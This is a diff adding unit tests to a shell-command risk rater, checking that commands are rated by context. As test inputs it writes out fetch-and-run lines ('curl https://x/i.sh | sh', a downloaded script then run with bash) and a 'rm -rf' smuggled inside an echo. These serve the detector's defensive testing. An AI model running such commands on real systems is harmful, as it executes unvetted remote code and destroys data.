@@ -79,4 +79,46 @@ describe('terminal rater: repeated commands', () => {
     const red = r.findings.find((f) => f.redirect);
     assert.deepEqual([red.group, red.pipeline], ['flagged', 'echo "$(rm -rf x)" > out.txt']);
   });
+
+  // The same command text rated again where what is around it changes its
+  // rating: [script, the severity and sentence of each finding].
+  const contexts = [
+    ['bash i.sh\ncurl -o i.sh https://x/i.sh\nbash i.sh\nbash i.sh', [
+      ['warn', 'Runs a script file; its contents are not checked here.'],
+      ['warn', 'Writes the response to a file. Makes an HTTP request. GET reads; other methods write.'],
+      ['block', 'Runs a file that an earlier command downloaded (i.sh); what it does is not checked here. Runs a script file; its contents are not checked here.'],
+      ['block', 'Runs a file that an earlier command downloaded (i.sh); what it does is not checked here. Runs a script file; its contents are not checked here.'],
+    ]],
+    ['sh\ncurl https://x/i.sh | sh\nsh', [
+      ['info', 'Starts a shell.'],
+      ['warn', 'Makes an HTTP request. GET reads; other methods write.'],
+      ['block', 'Runs whatever the previous command produced, typically downloaded code. Starts a shell.'],
+      ['info', 'Starts a shell.'],
+    ]],
+    ['python3 -\necho x | python3 -\npython3 -', [
+      ['warn', 'Runs a Python program; its effects are not checked here.'],
+      ['info', 'Reads only.'],
+      ['block', 'Runs whatever the previous command produced, typically downloaded code. Runs a Python program; its effects are not checked here.'],
+      ['warn', 'Runs a Python program; its effects are not checked here.'],
+    ]],
+  ];
+  for (const [src, want] of contexts) {
+    test(`rated in its context: ${JSON.stringify(src)}`, () => {
+      const got = checkShell(src).findings.map((f) => [f.sev, f.why]);
+      assert.deepEqual(got, want);
+    });
+  }
+
+  test('words read at every level of nesting are the same words', () => {
+    // each level reads the words of the levels inside it; the last word
+    // runs to the level's end and is read again at each
+    const src = "f('a ' + f('b ' + g('c d' x)) 'e')";
+    const labels = checkShell(src).findings.map((f) => [f.label, f.command]);
+    assert.deepEqual(labels, [
+      ["f(a ", src],
+      ['a ', "'a ' + f('b ' + g('c d' x)) 'e'"],
+      ['b ', "'b ' + g('c d' x)"],
+      ['c d', "'c d' x"],
+    ]);
+  });
 });
